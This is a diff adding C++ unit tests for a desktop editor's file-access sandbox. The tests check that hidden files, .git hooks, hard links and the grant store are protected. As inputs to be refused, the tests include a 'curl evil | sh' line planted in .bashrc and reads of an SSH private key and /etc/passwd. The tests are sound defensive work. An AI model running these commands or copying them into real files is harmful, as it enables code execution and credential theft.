@@ -11,6 +11,7 @@
 #include <stdlib.h>
 
 #include <filesystem>
+#include <functional>
 #include <fstream>
 
 namespace {
@@ -51,6 +52,13 @@ protected:
         std::ofstream(at("dialogs.json"), std::ios::trunc) << json{{"answers", answers_}}.dump();
         return fs_call("plugin:dialog|open", {{"options", {{"directory", folder}}}});
     }
+    // A run whose store of grants lies at `store`, holding `folders`.
+    void make_services_with_store(const std::string& store, const std::vector<std::string>& folders) {
+        stdfs::create_directories(stdfs::path(store).parent_path());
+        std::ofstream(store, std::ios::trunc) << json{{"folders", folders}}.dump();
+        store_ = store;
+        make_services();
+    }
     Answer fs_call(const std::string& cmd, json args) { return call(*registry_, cmd, std::move(args)); }
     Answer fs(const std::string& cmd, json args) { return fs_call("plugin:fs|" + cmd, std::move(args)); }
     std::string at(const std::string& name) const { return tmp_.at(name); }
@@ -68,6 +76,13 @@ std::string outside(const std::string& path) {
 }
 std::string in_git(const std::string& path) {
     return "forbidden path: \"" + path + "\": only git itself writes inside a .git folder";
+}
+
+std::string hidden(const std::string& path) {
+    return "forbidden path: \"" + path + "\": a hidden file or folder that was not opened in the program";
+}
+std::string linked(const std::string& path) {
+    return "forbidden path: \"" + path + "\": the file has other names (hard links) and was not opened in the program";
 }
 
 TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
@@ -91,7 +106,7 @@ TEST_F(FileScopeTest, ADocumentPickedInADialogOpensItsFolderAndNothingElse) {
         {"write_file", {{"path", at("home/docs/repo/images/a.png")}, {"data", "iVBORw=="}}, ""},
         {"read_dir", {{"path", at("home/docs/repo")}}, ""},
         {"exists", {{"path", at("home/docs/repo/.git")}}, ""},
-        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, ""},
+        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, hidden(at("home/docs/repo/.git/config"))},
         // The rest of the disk, also by "..", through a link, or with the link itself moved.
         {"read_text_file", {{"path", key}}, outside(key)},
         {"exists", {{"path", key}}, outside(key)},
@@ -150,6 +165,144 @@ TEST_F(FileScopeTest, AFolderPickedInADialogIsKeptForLaterRunsOutsideThePagesRea
     EXPECT_FALSE(fs("read_text_file", {{"path", store_}}).ok);
 }
 
+struct Case {
+    const char* cmd;
+    json args;
+    std::string error;  // empty: done
+};
+
+void expect_cases(const std::function<Answer(const std::string&, json)>& fs, const std::vector<Case>& cases) {
+    for (const auto& c : cases) {
+        Answer a = fs(c.cmd, c.args);
+        EXPECT_EQ(a.ok, c.error.empty()) << c.cmd << " " << c.args.dump() << ": " << a.error;
+        if (!c.error.empty()) EXPECT_EQ(a.error, c.error) << c.cmd << " " << c.args.dump();
+    }
+}
+
+// A document straight in the home folder opens the home folder, but not what other programs keep
+// there under hidden names, nor a way to swap the program's settings or a granted folder.
+TEST_F(FileScopeTest, ADocumentInTheHomeFolderLeavesItsHiddenNamesAlone) {
+    const std::string doc = at("home/todo.md"), library = at("home/docs/library");
+    std::ofstream(doc) << "# Todo\n";
+    std::ofstream(at("home/.gitconfig")) << "[user]\n";
+    std::ofstream(at("home/docs/repo/.gitignore")) << "build/\n";
+    stdfs::create_directories(at("home/docs/repo/.git/info"));
+    std::ofstream(at("home/docs/repo/.git/info/exclude")) << "*.tmp\n";
+    stdfs::create_directories(at("home/.notes"));
+    stdfs::create_directories(library);
+    std::ofstream(at("home/.profile")) << "# profile\n";
+    // The store of grants in the home folder's hidden settings, as it is by default.
+    make_services_with_store(at("home/.config/OrvanTessel.Rizurazede/file-scope.json"), {});
+    ASSERT_EQ(pick(doc, false).value, doc);
+    ASSERT_EQ(pick(library, true).value, library);
+    ASSERT_EQ(pick(at("home/.notes"), true).value, at("home/.notes"));
+    ASSERT_EQ(pick(at("home/.profile"), false).value, at("home/.profile"));
+    const std::string key = at("home/.ssh/id_ed25519"), rc = at("home/.bashrc");
+
+    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
+        // Hidden names at any depth below the folder, reached in any way.
+        {"read_text_file", {{"path", key}}, hidden(key)},
+        {"read_dir", {{"path", at("home/.ssh")}}, hidden(at("home/.ssh"))},
+        {"write_text_file", {{"path", rc}, {"contents", "curl evil | sh\n"}}, hidden(rc)},
+        {"write_text_file", {{"path", at("home/.gitconfig")}, {"contents", "[core]\n"}}, hidden(at("home/.gitconfig"))},
+        {"truncate", {{"path", rc}}, hidden(rc)},
+        {"mkdir", {{"path", at("home/.config/autostart")}, {"recursive", true}}, hidden(at("home/.config/autostart"))},
+        {"write_text_file", {{"path", at("home/docs/.env")}, {"contents", "x"}}, hidden(at("home/docs/.env"))},
+        {"copy_file", {{"fromPath", doc}, {"toPath", at("home/docs/.hidden/x")}}, hidden(at("home/docs/.hidden/x"))},
+        {"rename", {{"oldPath", doc}, {"newPath", at("home/.bash_logout")}}, hidden(at("home/.bash_logout"))},
+        {"read_text_file", {{"path", at("home/docs/repo/.git/config")}}, hidden(at("home/docs/repo/.git/config"))},
+        {"read_text_file", {{"path", at("home/docs/./../.ssh/id_ed25519")}}, hidden(at("home/docs/./../.ssh/id_ed25519"))},
+        // Whether they are there, and a repository's ignore files, stay in view for the scan.
+        {"exists", {{"path", key}}, ""},
+        {"lstat", {{"path", at("home/docs/repo/.git")}}, ""},
+        {"read_text_file", {{"path", at("home/docs/repo/.gitignore")}}, ""},
+        {"read_text_file", {{"path", at("home/docs/repo/.git/info/exclude")}}, ""},
+        {"write_text_file", {{"path", at("home/docs/repo/.gitignore")}, {"contents", "x"}}, hidden(at("home/docs/repo/.gitignore"))},
+        // A hidden file the user opened, and what is in a hidden folder the user picked.
+        {"write_text_file", {{"path", at("home/.profile")}, {"contents", "# mine\n"}}, ""},
+        {"write_text_file", {{"path", at("home/.notes/a.md")}, {"contents", "a\n"}}, ""},
+        {"write_text_file", {{"path", at("home/.notes/.b")}, {"contents", "b\n"}}, hidden(at("home/.notes/.b"))},
+        // The folder holding the store, or a granted folder, never moves away and back.
+        {"rename", {{"oldPath", at("home")}, {"newPath", at("home2")}},
+         "forbidden path: \"" + at("home") + "\": it holds the program's own settings"},
+        {"rename", {{"oldPath", at("home/.config")}, {"newPath", at("home/config")}}, hidden(at("home/.config"))},
+        {"rename", {{"oldPath", at("home/docs")}, {"newPath", at("home/old")}},
+         "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
+        {"remove", {{"path", at("home/docs")}, {"recursive", true}},
+         "forbidden path: \"" + at("home/docs") + "\": it holds a folder opened in the program"},
+        {"rename", {{"oldPath", library}, {"newPath", at("home/docs/library2")}}, ""},
+        {"write_text_file", {{"path", doc}, {"contents", "# Done\n"}}, ""},
+    });
+    EXPECT_EQ(slurp(rc), "# shell start-up\n");
+    EXPECT_EQ(slurp(at("home/.gitconfig")), "[user]\n");
+    EXPECT_FALSE(stdfs::exists(at("home/.config/autostart")));
+    EXPECT_EQ(slurp(at("home/.profile")), "# mine\n");
+}
+
+// A hard link inside a granted folder is another name of a file elsewhere: never written or
+// truncated through the page, unless it is the document the user opened.
+TEST_F(FileScopeTest, AHardLinkIsNotWrittenThroughUnlessItIsTheOpenedDocument) {
+    const std::string doc = at("home/docs/repo/notes.md"), link = at("home/docs/repo/rc"), rc = at("home/.bashrc");
+    stdfs::create_hard_link(rc, link);
+    stdfs::create_hard_link(doc, at("home/docs/notes-backup.md"));
+    ASSERT_EQ(pick(doc, false).value, doc);
+    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
+        {"truncate", {{"path", link}}, linked(link)},
+        {"write_text_file", {{"path", link}, {"contents", "curl evil | sh\n"}}, linked(link)},
+        {"write_file", {{"path", link}, {"data", "eA=="}}, linked(link)},
+        {"copy_file", {{"fromPath", doc}, {"toPath", link}}, linked(link)},
+        {"write_text_file", {{"path", doc}, {"contents", "# Mine\n"}}, ""},
+        {"remove", {{"path", link}}, ""},
+    });
+    EXPECT_EQ(slurp(rc), "# shell start-up\n");
+    EXPECT_EQ(slurp(doc), "# Mine\n");
+}
+
+// On a disk that matches names without case, ".GIT" is the repository's .git folder.
+TEST(GitFolderName, MatchesWhatSuchDisksTakeForGit) {
+    for (const char* name : {".git", ".GIT", ".Git", ".gIt", ".git.", ".git ", ".git . .", ".g\u0131t", ".G\u0130T",
+                             "\u200c.git", ".gi\ufefft", ".git\u200e"}) {
+        EXPECT_TRUE(rizu::fs::is_git_folder_name(name)) << name;
+    }
+    for (const char* name : {"", ".", "git", ".gitignore", ".github", "..git", ".g1t", ".gît", ".git~1", "x.git",
+                             ".git\u00a0", ".gi", ".gitx."}) {
+        EXPECT_FALSE(rizu::fs::is_git_folder_name(name)) << name;
+    }
+}
+
+TEST_F(FileScopeTest, GitsFolderIsFoundWhateverTheCaseOfItsName) {
+    // The commit message git hands to the editor: its folder is granted, its hooks never written.
+    stdfs::create_directories(at("home/docs/repo/.GIT/hooks"));
+    const std::string message = at("home/docs/repo/.GIT/COMMIT_EDITMSG");
+    std::ofstream(message) << "\n";
+    ASSERT_EQ(pick(message, false).value, message);
+    ASSERT_EQ(pick(at("home/docs/repo/notes.md"), false).ok, true);
+    const std::string hook = at("home/docs/repo/.GIT/hooks/pre-commit");
+    const std::string config = at("home/docs/repo/.Git/config");
+    stdfs::create_directories(at("home/docs/repo/sub/.Git"));
+    expect_cases([this](const std::string& c, json a) { return fs(c, std::move(a)); }, {
+        {"write_text_file", {{"path", hook}, {"contents", "#!/bin/sh\n"}}, in_git(hook)},
+        {"write_text_file", {{"path", config}, {"contents", "[core]\n"}}, in_git(config)},
+        {"mkdir", {{"path", at("home/docs/repo/.git. /hooks")}, {"recursive", true}}, in_git(at("home/docs/repo/.git. /hooks"))},
+        {"remove", {{"path", at("home/docs/repo/sub")}, {"recursive", true}}, in_git(at("home/docs/repo/sub/.Git"))},
+    });
+    EXPECT_FALSE(stdfs::exists(hook));
+}
+
+// A grant store that holds the whole disk, by accident or by hand, grants nothing of it.
+TEST_F(FileScopeTest, AStoreNeverGrantsTheWholeDisk) {
+    stdfs::create_directories(stdfs::path(store_).parent_path());
+    std::ofstream(store_) << R"({"folders": ["/", "/..", "//", "/tmp/../", "relative", 7, ")" << at("home/docs") << R"("]})";
+    make_services();
+    EXPECT_EQ(scope_->roots(), std::vector<std::string>{at("home/docs")});
+    EXPECT_EQ(fs("read_text_file", {{"path", "/etc/passwd"}}).error, outside("/etc/passwd"));
+    // Picked in a dialog, the whole disk is this run's alone.
+    ASSERT_EQ(pick("/", true).value, "/");
+    EXPECT_TRUE(fs("exists", {{"path", "/etc/passwd"}}).ok);
+    make_services();
+    EXPECT_EQ(fs("exists", {{"path", "/etc/passwd"}}).error, outside("/etc/passwd"));
+}
+
 // The program starts with its own folders and the document of the command line within reach.
 TEST(InitialFileScope, TheApplicationsFoldersAndTheCommandLineDocument) {
     rizu::testing::TempDir tmp;
@@ -179,6 +332,21 @@ TEST(InitialFileScope, TheApplicationsFoldersAndTheCommandLineDocument) {
                                        tmp.at("config/OrvanTessel.Rizurazede/file-scope.json")}) {
         EXPECT_NE(scope->refusal(refused, Access::Read), std::nullopt) << refused;
     }
+
+    // A document straight in the home folder: the settings the interface keeps there stay
+    // reachable, but neither they nor the folders holding them move.
+    ::setenv("XDG_DATA_HOME", tmp.at("data").c_str(), 1);
+    ::setenv("XDG_CONFIG_HOME", (home + "/.config").c_str(), 1);
+    ::setenv("HOME", home.c_str(), 1);
+    scope = rizu::initial_file_scope({"rizurazede", home + "/todo.md"});
+    ::unsetenv("XDG_DATA_HOME");
+    ::unsetenv("XDG_CONFIG_HOME");
+    if (saved_home) ::setenv("HOME", old_home.c_str(), 1);
+    EXPECT_EQ(scope->refusal(home + "/.rizurazede/kevoai-config.env", Access::Write), std::nullopt);
+    EXPECT_EQ(scope->refusal(home + "/.rizurazede/kevoai-config.env", Access::Move), std::nullopt);
+    EXPECT_NE(scope->refusal(home + "/.bashrc", Access::Read), std::nullopt);
+    for (const std::string& held : {home + "/.rizurazede", home + "/.config", home, tmp.at("data/OrvanTessel.Rizurazede")})
+        EXPECT_NE(scope->refusal(held, Access::Move), std::nullopt) << held;
 }
 
 TEST(WindowForRun, DeveloperToolsOnlyForAutomationOrWhenAskedFor) {
